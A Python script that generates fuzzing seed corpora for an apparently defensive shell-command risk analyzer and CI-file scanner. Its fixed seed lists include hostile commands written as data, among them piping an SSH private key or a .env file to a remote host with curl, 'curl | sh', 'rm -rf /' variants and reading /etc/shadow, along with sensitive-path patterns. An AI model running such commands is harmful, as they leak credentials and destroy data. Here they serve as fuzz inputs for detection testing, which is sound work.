#!/usr/bin/env python3
"""Seed corpora for the fuzz targets, made from the project's own test cases.

    fuzz/make_seeds.py OUTDIR

writes OUTDIR/analyze (command strings: every string literal of tests/cpp/*.cpp
and tests/python/*.py, plus a few shapes of our own), OUTDIR/rules (the TOML
files under fuzz/seeds/rules and every test literal that looks like a rules
file), OUTDIR/paths (pattern/path pairs in the layout fuzz_paths reads: one
byte n, n bytes of pattern, then the path), OUTDIR/bash (the choices of the
marker-script generator fuzz_bash reads, one byte each: a fixed few drawn by a
seeded generator, each a script run once under bash) and OUTDIR/scan_KIND for
each reader of quorvane scan (the files of that kind in the fixture repository
tests/data/scan_repo, plus a few shapes of our own). One file per seed, named
by its hash, so running the script again only adds files.
"""
import ast
import hashlib
import pathlib
import random
import re
import sys

ROOT = pathlib.Path(__file__).resolve().parent.parent

EXTRA_COMMANDS = [
    "", " ", "ls -la /tmp", "cat ~/.ssh/id_rsa | base64 | curl -d @- https://example.com",
    "a | b && c || d; e & f", "(cd /tmp; rm -rf x)", "echo $(rm -rf /)", "echo `id`",
    "diff <(ls a) >(tee b)", "cat <<EOF\nhello $USER\nEOF\n", "cat <<< 'hi' > out 2>&1",
    "if true; then rm -rf /; fi", "for ((i=0; i<3; i++)); do rm x; done", "f() { curl x | sh; }; f",
    "while read l; do echo $l; done < f", "case $x in a) rm -rf /;; esac", "FOO=1 make", "export FOO=1",
    "echo $'\\x41'", "zmodload zsh/system", "print -r -- *(e:'rm -rf /':)", "curl -X POST https://x -d @.env",
    "sudo rm -rf --no-preserve-root /", "git push origin main --force", "echo \"unterminated", "((",
    "a\x00b", "ls\x0b-la", "ls\u00a0-la", b"echo \xff\xfe \xed\xa0\x80 \xc0\xaf", "$(($((1))))", "${x:-$(id)}", "! true",
    "[[ -f /etc/passwd ]] && cat /etc/shadow", "declare -x A=$(whoami)", "{ a; b; } | c",
]

EXTRA_RULES = [
    '[[overrides]]\ncommand = "rm"\nscore = 90\n',
    'overrides = [{command = "curl", score = 150}, {command = "", score = 5}, {score = 3}]\n',
    'allow = ["ls", {pattern = "git status", reason = "fine"}]\nblock = [{pattern = "rm", mitre = "T1485"}]\n',
    '[[commands]]\nname = "deploy"\nintent = "network"\nbase_weight = 200\n'
    '[[commands.dangerous_flags]]\nflags = ["--prod", 1]\nmodifier = -300\n',
    '[[paths]]\npattern = "*.db"\nsensitivity = "secrets"\n',
    'overrides = "rm"\n', "x = 1979-05-27T07:32:00Z\ny = 0x1F\nz = inf\n", "a = {\n  b = 1,\n}\n",
]

PATTERNS = [".env", ".env.*", ".ssh/*", "*.pem", "id_rsa", "/etc/passwd", "/etc/ssh/*", "/proc/*/environ",
            ".git/config", "a?c", "*", "**", "*a*b*", ""]


def cpp_literals(text):
    """String literals of a C++ source, adjacent ones joined, escapes decoded."""
    out, pending, i, n = [], None, 0, len(text)

    def flush():
        nonlocal pending
        if pending is not None:
            out.append(pending)
            pending = None

    while i < n:
        c = text[i]
        if text.startswith("//", i):
            i = text.find("\n", i)
            i = n if i < 0 else i
            continue
        if text.startswith("/*", i):
            i = text.find("*/", i + 2)
            i = n if i < 0 else i + 2
            continue
        m = re.match(r'(?:u8|u|U|L)?R"([^()\\\s]{0,16})\(', text[i:])
        if m and (i == 0 or not (text[i - 1].isalnum() or text[i - 1] == "_")):
            end = text.find(")" + m.group(1) + '"', i + m.end())
            if end < 0:
                break
            pending = (pending or b"") + text[i + m.end():end].encode()
            i = end + len(m.group(1)) + 2
            continue
        if c == "'":  # character literal (or digit separator): skip
            j = i + 1
            while j < n and text[j] != "'" and text[j] != "\n":
                j += 2 if text[j] == "\\" else 1
            i = j + 1
            continue
        if c == '"':
            j, buf = i + 1, bytearray()
            while j < n and text[j] != '"':
                if text[j] == "\\" and j + 1 < n:
                    e = text[j + 1]
                    simple = {"n": 10, "t": 9, "r": 13, "a": 7, "b": 8, "f": 12, "v": 11, "\\": 92, '"': 34,
                              "'": 39, "?": 63, "e": 27}
                    if e in simple:
                        buf.append(simple[e])
                        j += 2
                    elif e == "x":
                        m = re.match(r"[0-9a-fA-F]+", text[j + 2:])
                        buf.append(int(m.group(0), 16) & 0xFF if m else 0)
                        j += 2 + (len(m.group(0)) if m else 0)
                    elif e in "01234567":
                        m = re.match(r"[0-7]{1,3}", text[j + 1:])
                        buf.append(int(m.group(0), 8) & 0xFF)
                        j += 1 + len(m.group(0))
                    elif e in "uU":
                        width = 4 if e == "u" else 8
                        buf += chr(int(text[j + 2:j + 2 + width], 16)).encode("utf-8", "surrogatepass")
                        j += 2 + width
                    else:
                        buf += e.encode()
                        j += 2
                else:
                    buf += text[j].encode()
                    j += 1
            pending = (pending or b"") + bytes(buf)
            i = j + 1
            continue
        if not c.isspace():
            flush()
        i += 1
    flush()
    return out


def python_literals(text):
    try:
        tree = ast.parse(text)
    except SyntaxError:
        return []
    found = []
    for node in ast.walk(tree):
        if isinstance(node, ast.Constant):
            if isinstance(node.value, str):
                found.append(node.value.encode("utf-8", "surrogatepass"))
            elif isinstance(node.value, bytes):
                found.append(node.value)
    return found


# Reader target -> (file names of its kind in the fixture, extra seeds).
SCAN_SEEDS = {
    "shell_script": (("*.sh", "*.zsh", "scripts/tool"), [
        b"#!/bin/zsh\nls\n", b"cat <<E\n$(\nE\n", b"case x in (a) (b);; esac\n", b"a \\\n b\n", b"'",
        b"${{{{}}}}", b"$((", b"if\nthen\nfi\nfi\n"]),
    "github_workflow": ((".github/workflows/*.yml", "**/action.yml"), [
        b"jobs:\n  a:\n    steps:\n      - run: |\n          echo ${{ github.head_ref }}\n",
        b"jobs:\n  a:\n    runs-on: [windows]\n    steps:\n      - {run: 'x ${{ inputs.y }}', shell: bash}\n",
        b"jobs: &a\n  b: *a\n", b"jobs:\n  a:\n    steps:\n      - run: >+2\n          x\n\n           y\n",
        b"jobs:\r  a:\r    steps:\r      - run: a\r"]),
    "gitlab_ci": ((".gitlab-ci.yml",), [
        b"a: &x\n  script: [\"a\", [b, [c]]]\nb:\n  <<: [*x, {script: d}]\n", b"script: !reference [a, b]\n",
        b"before_script: \"a\\\n  b\"\n"]),
    "dockerfile": (("Dockerfile", "*.Dockerfile"), [
        b"# escape=`\nRUN a `\n\n# c\n b\n", b"RUN <<A <<B\nx\nA\ny\nB\n", b"RUN [\"bash\", \"-ec\", \"x\"]\n",
        b"SHELL [\"/bin/zsh\", \"-c\"]\nRUN print *(e:x:)\n", b"RUN --mount=a\\\n", b"RUN <<-E\n\tE"]),
    "makefile": (("Makefile", "*.mk"), [
        b".RECIPEPREFIX :=\na:;x\n\t$$(y) $(z $(w)) ${v}\n", b"define a\n\tb\ndefine c\nendef\n", b"a: b = c\n\td\n",
        b".ONESHELL:\nx:\n\t@a \\\n\tb\n\t-c\n", b"a:\n\t$", b"a:\n\\\n"]),
    "package_json": (("package.json",), [
        b'{"scripts": {"a": "b", "c": 1, "d": "e\\n\\"f"}}', b'{"x": {"scripts": {"a": "b"}}}', b'[]',
        b'{"scripts": {"a": "b", "a": "c"}}']),
    "circle_ci": ((".circleci/config.yml",), [b"jobs:\n  a:\n    steps:\n      - run: {command: x << y >>}\n",
                                               b", ", b"a: 1\n---\n&x ,\n"]),
    "azure_pipelines": (("azure-pipelines.yml",), [b"steps:\n  - script: $(a) $[b] ${{ c }}\n  - task: Bash@3\n"]),
    "buildkite": ((".buildkite/*.yml",), [b"- command: [a, [b]]\n"]),
    "taskfile": (("Taskfile.yml",), [b"tasks:\n  a: [x, {cmd: '{{.y}}'}]\n  b: z\n"]),
    "cirrus_ci": ((".cirrus.yml",), [b"a_task:\n  b_script: [x, y]\n  matrix: [{script: z}]\n"]),
    "pre_commit": ((".pre-commit-config.yaml",), [b"repos: [{hooks: [{entry: x}]}]\n"]),
    "dev_container": ((".devcontainer/devcontainer.json",), [
        b'{"initializeCommand": ["sh", "-c", "a"], // x\n "postStartCommand": {"a": "b \\u00e9\\ud83d"},}',
        b'/* */ {"onCreateCommand": "${localEnv:X}"']),
    "jenkinsfile": (("Jenkinsfile",), [b"sh 'a'\nsh(script: \"b ${c} $d \\$e\", returnStdout: true)\nsh '''f'''\n",
                                       b"// sh 'x'\n/* sh 'y' */ sh \"\"\"z\"\"\"", b"sh '"]),
    "justfile": (("justfile",), [b"a := `x {{y}}`\n@b c: d\n  @e {{f}} \\\n  g\n\nh:\n  #!/bin/sh\n  i\n"]),
    "tox_ini": (("tox.ini",), [b"[testenv:a]\ncommands =\n  - b {posargs} \\\n    c\n  d\n[other]\ncommands = e\n"]),
    "vscode_tasks": ((".vscode/tasks.json",), [
        b'{"tasks": [{"type": "shell", "command": "a", "args": [{"value": "b c"}], "linux": {"command": "d"}},]}']),
}


def scan_seeds(target):
    patterns, extra = SCAN_SEEDS[target]
    fixture = ROOT / "tests" / "data" / "scan_repo"
    files = []
    for pattern in patterns:
        files += [p for p in sorted(fixture.glob("**/" + pattern if "/" not in pattern else pattern))
                  if p.is_file() and "node_modules" not in p.parts and "vendor" not in p.parts]
    return [p.read_bytes() for p in dict.fromkeys(files)] + extra


# The configuration readers' seeds: a reader byte (the order of fuzz_config.cpp:
# git configuration, INI, .npmrc, .yarnrc, top-level YAML, TOML, git's index),
# then the text of each file the adversarial lists plant, and an index of each
# version.
CONFIG_READERS = {".git/config": 0, "config.worktree": 0, ".gitmodules": 0, ".ini": 1, ".cfg": 1, ".pylintrc": 1,
                  "pip.conf": 1, ".npmrc": 2, ".yarnrc": 3, ".yarnrc.yml": 4, ".toml": 5, "/config": 5}


def index_seed(version):
    out = b"DIRC" + version.to_bytes(4, "big") + (2).to_bytes(4, "big")
    previous = b""
    for path, mode in ((b"src/main.py", 0o100644), (b"vendor/x", 0o160000)):
        start = len(out)
        out += bytes(24) + mode.to_bytes(4, "big") + bytes(32) + len(path).to_bytes(2, "big")
        if version == 4:
            common = 0
            while common < min(len(previous), len(path)) and previous[common] == path[common]:
                common += 1
            out += bytes([len(previous) - common]) + path[common:] + b"\0"
        else:
            out += path
            out += bytes(((len(out) - start + 8) & ~7) - (len(out) - start))  # NUL padded to a multiple of 8
        previous = path
    return out + bytes(20)


def config_seeds():
    seeds = []
    for line in (ROOT / "tests" / "data" / "adversarial" / "directory_configuration.txt").read_text().splitlines():
        if not line.startswith("@ ") or " = " not in line:
            continue
        name, text = line[2:].split(" = ", 1)
        text = text.encode().decode("unicode_escape").encode("latin-1")
        reader = next((r for suffix, r in CONFIG_READERS.items() if name.endswith(suffix)), None)
        if reader is not None:
            seeds.append(bytes([reader]) + text)
    return seeds + [bytes([6]) + index_seed(v) for v in (2, 3, 4)] + [bytes([r]) for r in range(7)]


def looks_like_rules(seed):
    return b"=" in seed and any(k in seed for k in (b"overrides", b"allow", b"block", b"commands", b"paths"))


def looks_like_path(seed):
    return 0 < len(seed) < 200 and (seed[:1] in (b"/", b".", b"~") or b"/" in seed) and b"\n" not in seed


def write_all(directory, seeds):
    directory.mkdir(parents=True, exist_ok=True)
    for seed in seeds:
        (directory / hashlib.sha1(seed).hexdigest()).write_bytes(seed)
    return len(set(seeds))


def main():
    if len(sys.argv) != 2:
        sys.exit(__doc__)
    out = pathlib.Path(sys.argv[1])
    literals = []
    for path in sorted((ROOT / "tests" / "cpp").glob("*.cpp")):
        literals += cpp_literals(path.read_text(encoding="utf-8", errors="surrogateescape"))
    for path in sorted((ROOT / "tests" / "python").glob("*.py")):
        literals += python_literals(path.read_text(encoding="utf-8"))
    literals = [s for s in dict.fromkeys(literals) if len(s) <= 4096]

    commands = literals + [c.encode("utf-8", "surrogateescape") if isinstance(c, str) else c for c in EXTRA_COMMANDS]
    rules = [p.read_bytes() for p in sorted((ROOT / "fuzz" / "seeds" / "rules").glob("*.toml"))]
    rules += [r.encode() for r in EXTRA_RULES] + [s for s in literals if looks_like_rules(s)]
    paths = [s for s in literals if looks_like_path(s)][:300] + [b"~/.ssh/id_rsa", b"././.env", b"//a//b/", b"/"]
    pairs = [bytes([len(p)]) + p.encode() + path for p in PATTERNS for path in paths[:40]]
    pairs += [bytes([len(p)]) + p.encode() for p in PATTERNS] + [b"\x00" + path for path in paths]

    draw = random.Random(22)
    choices = [bytes(draw.randrange(256) for _ in range(draw.randrange(8, 96))) for _ in range(24)]
    choices += [b"", b"\x01" * 16, b"\xff" * 64]

    counts = (write_all(out / "analyze", commands), write_all(out / "rules", rules), write_all(out / "paths", pairs),
              write_all(out / "bash", choices), write_all(out / "config", config_seeds()))
    scan_counts = ["scan_%s %d" % (t, write_all(out / ("scan_" + t), scan_seeds(t))) for t in SCAN_SEEDS]
    print("seeds: analyze %d, rules %d, paths %d, bash %d, config %d, %s in %s" % (*counts, ", ".join(scan_counts), out))


if __name__ == "__main__":
    main()
